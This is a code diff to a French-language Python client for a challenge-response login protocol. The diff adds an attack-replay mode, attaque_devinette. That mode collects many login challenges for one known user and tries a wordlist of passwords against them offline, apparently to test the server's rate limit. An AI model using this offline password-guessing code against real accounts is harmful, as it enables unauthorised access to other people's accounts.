@@ -16,9 +16,11 @@ AES form under the same key; the answer's "Cle", deciphered with that key,
 is the session key of every later exchange.
 
 As a program: posts one "FonctionParametres" to a server and prints the
-session number it got, or logs in with --identifiant and --mot-de-passe, e.g.
+session number it got, or logs in with --identifiant and --mot-de-passe, or
+replays an attack (--attaque), e.g.
     python3 client_espaces.py --port 8080 --espace 1
     python3 client_espaces.py --port 8080 --espace 1 --identifiant DUPONT --mot-de-passe Secret
+    python3 client_espaces.py --port 8080 --identifiant DUPONT --attaque devinette 20 --candidats mots.txt
 """
 import argparse
 import hashlib
@@ -329,6 +331,37 @@ def connexions_par_jeton(port, espace, numero, secret):
     seconde = ClientEspaces(port, espace=espace).connecter(nom, secret).find("Acces") is not None
     return premiere, seconde
 
+def attaque_devinette(port, espace, identifiant, nombre, candidats=(), hote="127.0.0.1", source=None):
+    """Offline password guessing: the answer to "Identification" is the
+    session's challenge enciphered under the user's password, so that each
+    one lets anyone who knows the login try passwords away from the server.
+    Asks nombre identifications of the login in one session and tries the
+    candidates on each challenge served. Answers (served, refused, found):
+    the challenges served, the identifications refused (no challenge: the
+    server's limit), and the candidate that deciphered one (None)."""
+    client = ClientEspaces(port, hote, espace, source)
+    client.appeler("FonctionParametres", '<FonctionParametres><Espace G="%d"/></FonctionParametres>' % espace)
+    servis, refuses, trouve = 0, 0, None
+    for _ in range(nombre):
+        reponse = client.appeler("Identification",
+                                 "<Identification>%s</Identification>" % valeur_texte("Identifiant", identifiant))
+        challenge = None
+        if reponse.corps is not None and reponse.erreur is None:
+            noeud = ET.fromstring(reponse.corps).find("Challenge")
+            challenge = noeud.get("L") if noeud is not None else None
+        if not challenge:
+            refuses += 1
+            continue
+        servis += 1
+        for candidat in candidats:
+            try:
+                dechiffrer_challenge(challenge, candidat)
+            except (ErreurChiffrement, ValueError):
+                continue
+            trouve = candidat
+    return servis, refuses, trouve
+
+
 def main():
     arguments = argparse.ArgumentParser(description=__doc__.split("\n\n")[0])
     arguments.add_argument("--hote", default="127.0.0.1")
@@ -336,8 +369,27 @@ def main():
     arguments.add_argument("--espace", type=int, default=1)
     arguments.add_argument("--identifiant")
     arguments.add_argument("--mot-de-passe", dest="mot_de_passe")
+    arguments.add_argument("--source", help="the local address to connect from")
+    arguments.add_argument("--attaque", nargs=2, metavar=("NOM", "N"),
+                           help="replays an attack: devinette N (N identifications of --identifiant, the "
+                                "passwords of --candidats, one a line, tried on each challenge)")
+    arguments.add_argument("--candidats", help="a file of candidate passwords, one a line")
     options = arguments.parse_args()
-    client = ClientEspaces(options.port, options.hote, options.espace)
+    if options.attaque is not None:
+        nom, nombre = options.attaque[0], int(options.attaque[1])
+        if nom != "devinette" or options.identifiant is None:
+            arguments.error("--attaque devinette N needs --identifiant")
+        candidats = []
+        if options.candidats:
+            with open(options.candidats, encoding="utf-8") as f:
+                candidats = [ligne.rstrip("\r\n") for ligne in f if ligne.strip()]
+        servis, refuses, trouve = attaque_devinette(options.port, options.espace, options.identifiant, nombre,
+                                                    candidats, options.hote, options.source)
+        print("défis servis %d, identifications refusées %d" % (servis, refuses))
+        if trouve is not None:
+            print("mot de passe trouvé : %s" % trouve)
+        return 0
+    client = ClientEspaces(options.port, options.hote, options.espace, options.source)
     if options.identifiant is not None:
         racine = client.connecter(options.identifiant, options.mot_de_passe or "")
         acces = racine.find("Acces")
